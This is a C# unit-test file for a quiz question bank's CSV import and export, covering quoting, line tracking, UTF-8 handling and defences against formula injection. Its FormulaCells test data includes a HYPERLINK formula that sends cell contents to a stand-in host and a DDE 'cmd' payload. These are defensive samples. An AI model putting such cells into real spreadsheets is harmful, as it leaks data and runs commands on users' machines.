using System.Text;
using Velmora.Server.AdminConsole;

namespace Velmora.Server.Tests.AdminConsole;

public sealed class QuestionCsvTests
{
    /// <summary>
    /// Doubled quotes inside a quoted field stand for one quote, and a quoted field may span lines.
    /// Blank lines and a final line break add no record, yet ",," is a record of three empty
    /// fields.
    /// </summary>
    public static TheoryData<string, string[][]> Files => new()
    {
        { "a,b\nc,d", [["a", "b"], ["c", "d"]] },
        { "a,b\r\nc,d\r\n", [["a", "b"], ["c", "d"]] },
        { "\"virgül, içinde\",b", [["virgül, içinde", "b"]] },
        { "\"\"\"alıntı\"\" var\",b", [["\"alıntı\" var", "b"]] },
        { "\"iki\nsatır\",b\nc,d", [["iki\nsatır", "b"], ["c", "d"]] },
        { "a,b\n\n\nc,d", [["a", "b"], ["c", "d"]] },
        { ",,", [["", "", ""]] },
        { "a,\"\"", [["a", ""]] },
    };

    [Theory]
    [MemberData(nameof(Files))]
    public void FieldsAreReadAsSpreadsheetsWriteThem(string text, string[][] expected)
    {
        (IReadOnlyList<CsvRecord>? records, string error) = QuestionCsv.Parse(text);

        Assert.Equal("", error);
        Assert.Equal(expected, records!.Select(r => r.Fields.ToArray()).ToArray());
    }

    [Fact]
    public void EachRecordKnowsTheLineItStartsOnEvenAfterALineBreakInsideQuotes()
    {
        (IReadOnlyList<CsvRecord>? records, _) = QuestionCsv.Parse("baslik\n\"bir\niki\"\n\nson");

        Assert.Equal([1, 2, 5], records!.Select(r => r.Line));
    }

    [Fact]
    public void AQuoteThatNeverClosesIsRefusedWithItsLine()
    {
        (IReadOnlyList<CsvRecord>? records, string error) = QuestionCsv.Parse("a,b\nc,\"açık\nd,e");

        Assert.Null(records);
        Assert.Equal(string.Format(QuestionTexts.OpenQuote, 2), error);
    }

    [Theory]
    [InlineData(new byte[] { 0xEF, 0xBB, 0xBF, (byte)'a' }, "a")]
    [InlineData(new byte[] { (byte)'a', 0xC3, 0xBC }, "aü")]
    public void Utf8WithOrWithoutItsMarkDecodes(byte[] file, string text) =>
        Assert.Equal((text, ""), QuestionCsv.Decode(file));

    [Fact]
    public void BytesThatAreNotUtf8AreRefusedRatherThanReadAsGarbage()
    {
        // "ü" as a legacy Turkish code page writes it
        (string? text, string error) = QuestionCsv.Decode([(byte)'a', 0xFC, (byte)'b']);

        Assert.Null(text);
        Assert.Equal(QuestionTexts.NotUtf8, error);
    }

    [Fact]
    public void AnExportedBankReadsBackFieldForField()
    {
        BankQuestion[] bank =
        [
            new() { Category = "Tarih", Question = "Hangisi \"doğru\", hangisi yanlış?", OptionA = "1,5", OptionB = " boşluklu ",
                OptionC = "iki\nsatır", OptionD = "İĞÜŞÖÇ", RightOption = "c" },
            new() { Category = "Spor", Question = "Düz soru?", OptionA = "a", OptionB = "b", OptionC = "c", OptionD = "d", RightOption = "a" },
        ];

        byte[] file = QuestionCsv.Format(bank);
        (string? text, _) = QuestionCsv.Decode(file);
        (IReadOnlyList<CsvRecord>? records, _) = QuestionCsv.Parse(text!);

        Assert.Equal(QuestionCsv.Header, string.Join(',', records![0].Fields));
        Assert.Equal(bank.Select(q => new[] { q.Category, q.Question, q.OptionA, q.OptionB, q.OptionC, q.OptionD, q.RightOption }),
            records.Skip(1).Select(r => r.Fields.ToArray()));
        Assert.True(file.AsSpan().StartsWith(Encoding.UTF8.Preamble), "spreadsheets need the mark to read UTF-8");
    }
    // what a spreadsheet would run as a formula when the file is opened, each with a cell that only looks like one
    public static TheoryData<string> FormulaCells => new()
    {
        "=HYPERLINK(\"http://x.example/?\"&A1,\"tıkla\")", "=1+1", "@SUM(A1)", "+cmd|' /C calc'!A0", "-2+3", "\tiçeride", "\riçeride",
        "'=önceden işaretli", "''@iki işaret",
    };

    [Theory]
    [MemberData(nameof(FormulaCells))]
    public void AnExportedCellThatASpreadsheetWouldRunStartsWithAnApostropheAndReadsBackAsItWas(string cell)
    {
        BankQuestion question = new() { Category = cell, Question = cell + " mi?", OptionA = cell, OptionB = "b", OptionC = "c",
            OptionD = "d", RightOption = "a" };

        byte[] file = QuestionCsv.Format([question]);
        (string? text, _) = QuestionCsv.Decode(file);
        (IReadOnlyList<CsvRecord>? records, _) = QuestionCsv.Parse(text!);

        string[] written = records![1].Fields.ToArray();
        Assert.All(written[..3], field => Assert.StartsWith("'", field));
        Assert.Equal([cell, cell + " mi?", cell, "b", "c", "d", "a"], written.Select(QuestionCsv.CellText));
    }

    [Theory]
    [InlineData("'Tis")]
    [InlineData("Düz")]
    [InlineData("5-3")]
    [InlineData("a=b")]
    public void ACellNoSpreadsheetWouldRunIsWrittenAndReadAsItIs(string cell)
    {
        string line = System.Text.Encoding.UTF8.GetString(QuestionCsv.Format([new BankQuestion
            { Category = cell, Question = "q", OptionA = "a", OptionB = "b", OptionC = "c", OptionD = "d", RightOption = "a" }]));

        Assert.Contains("\r\n" + cell + ",q,", line);
        Assert.Equal(cell, QuestionCsv.CellText(cell));
    }
}
